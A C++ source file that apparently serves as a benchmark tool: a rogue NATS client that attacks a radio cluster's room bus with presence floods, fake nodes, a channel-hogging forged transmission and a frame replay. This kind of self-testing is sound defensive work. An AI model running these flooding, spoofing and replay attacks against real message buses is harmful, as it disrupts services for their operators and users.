// A rogue client on a room's NATS bus, for the bus attacks benchmark. It speaks the room's own
// message formats, without "no echo", and runs one attack for SECONDS:
//   presence  64 node names, each a presence of 13 000 stations (count 100 000) every 2 s
//   fitting   the same with 2 000 stations each, what a node of MaxStations=2000 may send
//   hog       a frame every 250 ms of node "rogue", one transmission started at the epoch
//   fakes     64 node names, each a presence of no station every 2 s
//   replay    every frame it hears (its own too) published again under a new sequence number
// It prints what it sent (and, for replay, heard) when it ends.
//
//   bus_attacker URL ROOM ATTACK SECONDS
#include <nats/nats.h>

#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <string>
#include <thread>
#include <vector>

#include "federation/cluster_message.h"
#include "network/packets.h"

namespace {

constexpr int NAMES = 64;
constexpr int FLOOD_STATIONS = 13000;
constexpr int FITTING_STATIONS = 2000;
constexpr uint64_t FLOOD_COUNT = 100000;

int64_t utcNowMs() {
    return std::chrono::duration_cast<std::chrono::milliseconds>(
               std::chrono::system_clock::now().time_since_epoch())
        .count();
}

struct Replayer {
    natsConnection* connection = nullptr;
    std::string subject;
    std::atomic<uint64_t> heard{0};
    std::atomic<uint64_t> sent{0};
};

void replay(natsConnection*, natsSubscription*, natsMsg* message, void* closure) {
    auto& replayer = *static_cast<Replayer*>(closure);
    const auto* data = reinterpret_cast<const uint8_t*>(natsMsg_GetData(message));
    auto frame =
        decodeClusterFrame({data, static_cast<std::size_t>(natsMsg_GetDataLength(message))});
    natsMsg_Destroy(message);
    if (!frame) {
        return;
    }
    ++replayer.heard;
    frame->sequence += 1;
    const std::vector<uint8_t> bytes = encodeClusterFrame(*frame);
    if (natsConnection_Publish(replayer.connection, replayer.subject.c_str(), bytes.data(),
                               static_cast<int>(bytes.size())) == NATS_OK) {
        ++replayer.sent;
    }
}

std::string presenceOf(const std::string& node, int stations, uint64_t count) {
    ClusterPresence presence{node, utcNowMs(), {}, count};
    for (int station = 0; station < stations; ++station) {
        presence.stations.push_back(
            {"G" + std::to_string(station % 10) + "ABC" + std::to_string(station % 1000),
             std::to_string(1000000000 + station), utcNowMs()});
    }
    return encodeClusterPresence(presence);
}

}  // namespace

int main(int argc, char** argv) {
    if (argc != 5) {
        std::fputs("usage: bus_attacker URL ROOM presence|fitting|hog|fakes|replay SECONDS\n",
                   stderr);
        return 2;
    }
    const std::string room = argv[2];
    const std::string attack = argv[3];
    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(std::atoi(argv[4]));
    natsConnection* connection = nullptr;
    if (natsConnection_ConnectTo(&connection, argv[1]) != NATS_OK) {
        std::fprintf(stderr, "bus_attacker: cannot connect to %s\n", argv[1]);
        return 1;
    }
    const std::string frames = "tarnwell." + room + ".frames";
    const std::string presence = "tarnwell." + room + ".presence";
    uint64_t sent = 0;
    if (attack == "presence" || attack == "fitting" || attack == "fakes") {
        const int stations = attack == "presence"  ? FLOOD_STATIONS
                             : attack == "fitting" ? FITTING_STATIONS
                                                   : 0;
        while (std::chrono::steady_clock::now() < end) {
            for (int name = 0; name < NAMES; ++name) {
                const std::string text = presenceOf(attack + std::to_string(name), stations,
                                                    stations > 0 ? FLOOD_COUNT : 0);
                sent += natsConnection_Publish(connection, presence.c_str(), text.data(),
                                               static_cast<int>(text.size())) == NATS_OK;
            }
            natsConnection_Flush(connection);
            std::this_thread::sleep_for(std::chrono::seconds(2));
        }
    } else if (attack == "hog") {
        ClusterFrame frame;
        frame.node = "rogue";
        frame.transmissionId = 1;
        frame.sequence = static_cast<uint64_t>(utcNowMs()) * 1000;
        frame.startedUtcMs = 1;
        for (uint8_t count = 0; std::chrono::steady_clock::now() < end; ++count) {
            const auto bytes = ysf::makeDataPacket("G4HOG", "M0HOG", "ALL",
                                                   static_cast<uint8_t>((count & 0x7f) << 1));
            std::copy(bytes.begin(), bytes.end(), frame.frame.begin());
            ++frame.sequence;
            frame.sentUtcMs = utcNowMs();
            const std::vector<uint8_t> message = encodeClusterFrame(frame);
            sent += natsConnection_Publish(connection, frames.c_str(), message.data(),
                                           static_cast<int>(message.size())) == NATS_OK;
            std::this_thread::sleep_for(std::chrono::milliseconds(250));
        }
    } else if (attack == "replay") {
        Replayer replayer{connection, frames};
        natsSubscription* subscription = nullptr;
        natsConnection_Subscribe(&subscription, connection, frames.c_str(), replay, &replayer);
        natsSubscription_SetPendingLimits(subscription, 65536, 64 * 1024 * 1024);
        std::this_thread::sleep_until(end);
        natsSubscription_Unsubscribe(subscription);
        natsSubscription_Destroy(subscription);
        std::printf("heard=%llu ", static_cast<unsigned long long>(replayer.heard.load()));
        sent = replayer.sent.load();
    } else {
        std::fprintf(stderr, "bus_attacker: no attack %s\n", attack.c_str());
        return 2;
    }
    std::printf("sent=%llu\n", static_cast<unsigned long long>(sent));
    natsConnection_Destroy(connection);
    nats_Close();
    return 0;
}
